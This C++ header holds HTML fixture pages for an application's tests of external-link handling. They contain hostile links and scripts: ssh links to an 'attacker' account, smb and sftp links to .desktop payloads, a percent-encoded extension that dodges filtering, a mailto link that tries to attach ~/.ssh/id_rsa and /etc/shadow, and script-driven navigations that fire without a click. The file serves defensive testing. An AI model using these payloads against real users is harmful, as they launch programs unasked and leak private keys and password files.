#pragma once

// The pages of test_external_address.cpp (in a header of their own: moc
// misreads the addresses inside raw string literals).

#include <QByteArray>

namespace {

// Links and scripts that try to start other programs.
const QByteArray hostilePage = R"html(<!DOCTYPE html>
<html><head><meta charset="utf-8"><style>a,button{display:block;width:300px;height:24px}</style></head><body>
<a id="ssh" href="ssh://attacker@127.0.0.1:2222/">ssh</a>
<a id="smb" href="smb://127.0.0.1/share/payload.desktop">smb</a>
<a id="smbPlain" href="SMB://127.0.0.1/share/readme.txt">smb</a>
<a id="desktop" href="sftp://127.0.0.1/home/x/run.desktop">desktop</a>
<a id="escapedDesktop" href="quorvant-test:/tmp/run.deskto%70">escaped</a>
<a id="mail" href="mailto:boss@example.com?subject=Hi%20there&amp;attach=/home/me/.ssh/id_rsa&amp;ATTACHMENT=file:///etc/shadow&amp;body=x">mail</a>
<a id="custom" href="quorvant-test:payload?x=1">custom</a>
<a id="sentinel" href="quorvant-test:sentinel">sentinel</a>
<button id="script" onclick="location.href = 'quorvant-test:from-script'">script</button>
<a id="frame" href="#" onclick="var f = document.createElement('iframe'); f.src = 'quorvant-test:framed'; document.body.appendChild(f); return false">frame</a>
</body></html>)html";

// Tries at once, with no click at all; the frame tells when it has been tried.
const QByteArray unaskedPage = R"html(<!DOCTYPE html>
<html><body><a id="custom" href="quorvant-test:clicked" style="display:block;width:300px;height:24px">x</a>
<script>location.href = 'ssh://attacker@127.0.0.1/';
document.body.appendChild(document.createElement('iframe')).src = '/marker';</script></body></html>)html";

} // namespace
